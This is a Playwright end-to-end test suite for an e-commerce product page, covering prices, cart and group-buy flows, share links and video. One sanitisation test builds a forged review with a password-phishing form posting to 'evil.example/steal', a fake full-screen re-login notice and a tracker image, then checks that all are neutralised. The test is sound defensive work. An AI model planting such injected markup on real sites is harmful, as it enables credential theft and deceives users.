import { expect, test, type Page } from '@playwright/test';
import { calls, openAsGuest, prepare, registerAccount, routeKey, sentParams, storedRecordOf, testApi, toast, watchRequests, type Account } from './support';

/** The product page and its add-to-cart sheet, against the stand-in's products. */

const product = (page: Page) => page.locator('app-product-detail');
const sheet = (page: Page) => page.locator('app-add-cart-modal');
const footer = (page: Page) => product(page).locator('.footer');

async function openProduct(page: Page, account: Account | null, path: string): Promise<void> {
  if (account) {
    await prepare(page, { user: storedRecordOf(account) });
    await page.goto(path);
  } else {
    await openAsGuest(page, path);
  }
  await expect(product(page).locator('h1.name')).toBeVisible();
}

test.describe('product page', () => {
  test('a plain product: the first spec is chosen, added to the cart, and taking the choice back shows the ranges', async ({ page, request }) => {
    const account = await registerAccount(request, 'pw123456');
    const seen = watchRequests(page, ['GetProductDetail', 'GetCommentInfo', 'GetPriceBreak', 'JoinCart']);
    await openProduct(page, account, '/product-detail/2001');
    const p = product(page);
    expect(sentParams(seen, 'GetProductDetail')[0]).toMatchObject({ id: '2001', userId: account.id });
    expect(sentParams(seen, 'GetCommentInfo')[0]).toMatchObject({ id: '2001', commentNos: 1, star: '' });
    expect(sentParams(seen, 'GetPriceBreak')[0]).toMatchObject({ money: '' });
    await expect(p.locator('.price-block .price')).toHaveText('￥38');
    await expect(p.locator('.price-block .member')).toHaveText('会员价： 34.2');
    await expect(p.locator('.choice')).toContainText('已选：小号');
    await expect(p.locator('.offers')).toContainText('平台满减满199减30；满2件包邮');
    await expect(p.locator('.reviews .heading')).toContainText('宝贝评价（4）');

    await footer(page).getByRole('button', { name: '加入购物车' }).click();
    await expect(sheet(page).locator('.chosen')).toHaveText('已选：小号');
    await sheet(page).getByRole('button', { name: '+' }).click();
    await expect(sheet(page).locator('input.count')).toHaveValue('2');
    await sheet(page).locator('.buttons').getByRole('button', { name: '加入购物车' }).click();
    await expect(toast(page, '加入购物车成功')).toBeVisible();
    expect(sentParams(seen, 'JoinCart')).toHaveLength(1);
    expect(sentParams(seen, 'JoinCart')[0]).toMatchObject({
      userId: account.id,
      id: '2001',
      goodsPriceId: expect.any(Number),
      num: 2,
      stock: 50,
      share_id: '',
      dayNum: '',
      type: 'add',
      is_groupbuy: 0,
    });

    // Taking the choice back: the sheet shows "-" and count 1, the page its ranges again.
    await p.locator('.choice').click();
    await sheet(page).locator('.chip', { hasText: '小号' }).click();
    await expect(sheet(page).locator('.chosen')).toHaveText('已选：-');
    await expect(sheet(page).locator('input.count')).toHaveValue('1');
    await sheet(page).locator('.buttons').getByRole('button', { name: '立即购买' }).click();
    await expect(page.locator('ion-toast').getByText('请选择商品属性')).toBeVisible();
    await page.locator('ion-backdrop').last().click({ position: { x: 10, y: 10 } });
    await expect(sheet(page)).toHaveCount(0);
    await expect(p.locator('.price-block .price')).toHaveText('￥38-48');
    await expect(p.locator('.price-block .member')).toHaveText('会员价： 34.2-37.8');
    await expect(p.locator('.choice')).toContainText('请选择商品属性');
    expect(sentParams(seen, 'JoinCart')).toHaveLength(1);
  });

  test('a group buy: "+" twice promises 30 back, joining sends the line and opens the order preview', async ({ page, request }) => {
    const account = await registerAccount(request, 'pw123456');
    // The seeded group buy has 3 of 5 people; here the group has reached its first step (90 of 100).
    await routeKey(page, 'GetProductDetail', async (route) => {
      const reply = await (await route.fetch()).json();
      reply.groupbuy.UserJoinNum = 5;
      await route.fulfill({ json: reply });
    });
    const seen = watchRequests(page, ['JoinCart', 'SubCarts']);
    await openProduct(page, account, '/product-detail/2003');
    const p = product(page);
    await expect(p.locator('.group-buy .now')).toHaveText(' 当前团价为90元');
    await expect(p.locator('.group-buy .next')).toHaveText('距80元还差5人');
    await expect(p.locator('.group-buy .clock')).toContainText('距结束: ');
    await expect(p.locator('app-group-buy-progress')).toBeVisible();
    await expect(footer(page).getByRole('button', { name: '加入购物车' })).toHaveCount(0);
    // The spend-and-save tag is not for group buys.
    await expect(p.locator('.offers')).toHaveText(/^优惠：\s*满2件包邮\s*$/);

    await footer(page).getByRole('button', { name: '参与拼团' }).click();
    await expect(sheet(page).locator('.price')).toHaveText(' 当前团购价为90元');
    await sheet(page).getByRole('button', { name: '+' }).click();
    await sheet(page).getByRole('button', { name: '+' }).click();
    const join = sheet(page).locator('.buttons button');
    await expect(join).toHaveText(' (参团成功最高立返30元差价) 参与拼团');
    await join.click();
    await expect(page).toHaveURL(/\/preview-order;ids=\d+;isGroupbuy=1$/);
    expect(sentParams(seen, 'JoinCart')[0]).toMatchObject({ id: '2003', num: 3, type: 'buy', is_groupbuy: 1, share_id: '', dayNum: '' });
    expect(sentParams(seen, 'SubCarts')[0]).toMatchObject({ userId: account.id, carts: expect.any(Number), is_groupbuy: 1 });
  });

  test('an ended group buy shows its ended state: "团购结束", the difference promised, no cart button', async ({ page }) => {
    await openAsGuest(page, '/product-detail/2015');
    const p = product(page);
    // List price 100; the group reached its second step (80) before it ended.
    await expect(p.locator('.group-buy .next')).toHaveText('团购结束可返差价20元');
    await expect(footer(page).getByRole('button', { name: '团购结束' })).toBeVisible();
    await expect(footer(page).getByRole('button', { name: '加入购物车' })).toHaveCount(0);
  });

  test('a shared link carries the sharer and the days since the share into the cart line', async ({ page, request }) => {
    const account = await registerAccount(request, 'pw123456');
    const seen = watchRequests(page, ['JoinCart']);
    const timestamp = Date.now() - 26 * 3600_000;
    await openProduct(page, account, `/product-detail/2002?shareId=100001&timestamp=${timestamp}`);
    await footer(page).getByRole('button', { name: '立即购买' }).click();
    await sheet(page).getByRole('button', { name: '立即购买' }).click();
    await expect(page).toHaveURL(/\/preview-order;ids=\d+;isGroupbuy=0$/);
    expect(sentParams(seen, 'JoinCart')[0]).toMatchObject({ share_id: '100001', dayNum: 2, type: 'buy', is_groupbuy: 0 });
    const line = await request.get('/app/eApi3/__test/mall-cart-line', { params: { userId: account.id } });
    expect((await line.json()).data).toMatchObject({ share_id: '100001', day_num: '2', kind: 'buy' });
  });

  test('reviews show typed markup as text and run none of their scripts', async ({ page }) => {
    await openProduct(page, null, '/product-detail/2001');
    const reviews = product(page).locator('.review');
    await expect(reviews).toHaveCount(3);
    await expect(reviews.filter({ hasText: '学书人' }).locator('.body')).toContainText('<b>推荐</b> 我写的字');
    await expect(reviews.filter({ hasText: '学书人' }).locator('.body b')).toHaveCount(0);
    await expect(reviews.filter({ hasText: '学书人' }).locator('img.avatar')).toHaveAttribute('src', 'assets/imgs/default_avatar.png');
    await expect(product(page).locator('.review .body img[onerror]')).toHaveCount(0);
    expect(await page.evaluate(() => (window as any).__reviewScriptRan)).toBeUndefined();
  });

  test('a review stored with a login form, a full-screen notice, an outside link and a tracker shows as text and the server\'s pictures', async ({ page }) => {
    const forged =
      '<p>好评</p><form action="https://evil.example/steal"><input type="password" placeholder="密码"><button>登录</button></form>' +
      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">系统提示：登录已过期，请点击重新登录</div>' +
      '<a href="https://evil.example/">点此领奖</a><img src="https://tracker.example/t.gif"><img src="/media/mall/goods-brush.jpg" style="width:900px">';
    await routeKey(page, 'GetCommentInfo', async (route) => {
      const reply = await (await route.fetch()).json();
      reply.data[0] = { ...reply.data[0], commentTxt: forged };
      await route.fulfill({ json: reply });
    });
    const outside: string[] = [];
    page.on('request', (request) => {
      if (/evil\.example|tracker\.example/.test(request.url())) outside.push(request.url());
    });
    await openProduct(page, null, '/product-detail/2001');
    const body = product(page).locator('.review .body').first();
    await expect(body).toHaveText('好评登录系统提示：登录已过期，请点击重新登录点此领奖');
    await expect(body.locator('form, input, button, div, a, [style]')).toHaveCount(0);
    await expect(body.locator('img')).toHaveCount(1);
    await expect(body.locator('img')).toHaveAttribute('src', '/media/mall/goods-brush.jpg');
    // Nothing covers the page: the product's own buttons still take taps.
    await expect(footer(page).getByRole('button', { name: '加入购物车' })).toBeVisible();
    expect(await body.evaluate((el) => [...el.querySelectorAll('*')].some((e) => getComputedStyle(e).position === 'fixed'))).toBe(false);
    expect(outside).toEqual([]);
  });

  test('a guest sees the product and is sent to the login screen by the cart and the sheet', async ({ page }) => {
    const seen = watchRequests(page, ['GetProductDetail']);
    await openProduct(page, null, '/product-detail/2001');
    expect(sentParams(seen, 'GetProductDetail')[0]).toMatchObject({ id: '2001', userId: null });
    await footer(page).getByRole('button', { name: '加入购物车' }).click();
    await expect(page).toHaveURL(/\/login$/);
  });

  test('a group buy starting 3 s after load counts to its start, then flips to "参与拼团"', async ({ page, request }) => {
    await testApi(request).moveGroupBuy(3005, 3000);
    await openProduct(page, null, '/product-detail/2018');
    const p = product(page);
    await expect(p.locator('.group-buy .clock')).toContainText('距开始');
    await expect(footer(page).locator('.main')).toHaveText('即将开始');
    await expect(footer(page).locator('.main')).toHaveText('参与拼团', { timeout: 8000 });
    await expect(p.locator('.group-buy .clock')).toContainText('距结束');
  });

  test('sharing opens the share sheet with the product\'s encoded landing address', async ({ page }) => {
    await openProduct(page, null, '/product-detail/2001');
    await product(page).getByRole('button', { name: '分享' }).click();
    const sheet = page.locator('app-share-box');
    await expect(sheet).toBeVisible();
    await sheet.getByText('复制链接').click();
    await expect.poll(async () => (await calls(page, 'clipboard')).length).toBe(1);
    const [url] = (await calls(page, 'clipboard'))[0].args as string[];
    expect(url).toMatch(/\/wx_share\?source=product-detail&goodId=2001&title=/);
    expect(new URL(url).searchParams.get('title')).toBe('湖州兼毫小楷毛笔');
  });

  test('the video shows its cover until played, then plays at full width', async ({ page }) => {
    await openProduct(page, null, '/product-detail/2001');
    const video = product(page).locator('.video');
    await expect(video.locator('img.cover')).toBeVisible();
    await expect(video.locator('video')).toBeHidden();
    await video.getByRole('button', { name: '播放' }).click();
    await expect(video.locator('img.cover')).toHaveCount(0);
    await expect(video.locator('video')).toBeVisible();
    await expect(video.locator('video')).toHaveAttribute('controlslist', 'nodownload');
  });
});
